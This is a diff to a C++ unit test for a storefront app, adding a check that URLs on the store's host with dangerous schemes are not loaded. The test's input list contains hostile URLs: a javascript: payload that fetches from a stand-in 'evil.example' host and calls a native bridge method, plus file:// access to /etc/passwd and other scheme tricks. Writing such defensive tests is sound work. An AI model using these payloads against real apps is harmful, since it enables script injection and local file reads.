@@ -511,6 +511,34 @@ TEST_F(StoreTest, AnOpenedStorefrontURLIsShownAndAnyOtherIsIgnored) {
   world.runUntilIdle();
   EXPECT_EQ(loads(), std::vector<std::string>{kHome});
 
+  // On the store's host, but script to run in the page shown, a local file, or a page of
+  // the engine's own: none is loaded, one at a time or together.
+  const char* hostile[] = {
+      "javascript://shop.example/%0afetch('//evil.example');"
+      "window.NuvoAndroid.openNetworkSettings()",
+      "JAVASCRIPT://shop.example/%0aalert(1)",
+      "file://shop.example/etc/passwd",
+      "data://shop.example/text/html,x",
+      "blob:https://shop.example/0b1c",
+      "about://shop.example/",
+      "view-source:https://shop.example/",
+      "ftp://shop.example/",
+      "app://shop.example/",
+      "https://user:pw@shop.example/"};
+  std::vector<platform::UrlContext> all;
+  for (const char* text : hostile) {
+    auto url = base::Url::parse(text);
+    ASSERT_TRUE(url) << text;
+    world.sceneDelegate()->openURLContexts(scene, {{*url}});
+    world.runUntilIdle();
+    EXPECT_EQ(loads(), std::vector<std::string>{kHome}) << text;
+    all.push_back({*url});
+  }
+  world.sceneDelegate()->openURLContexts(scene, all);
+  world.runUntilIdle();
+  EXPECT_EQ(loads(), std::vector<std::string>{kHome});
+  EXPECT_TRUE(page().evaluatedScripts().empty());
+
   world.sceneDelegate()->openURLContexts(scene,
                                          {{*base::Url::parse("https://eu.shop.example/deal")}});
   world.runUntilIdle();
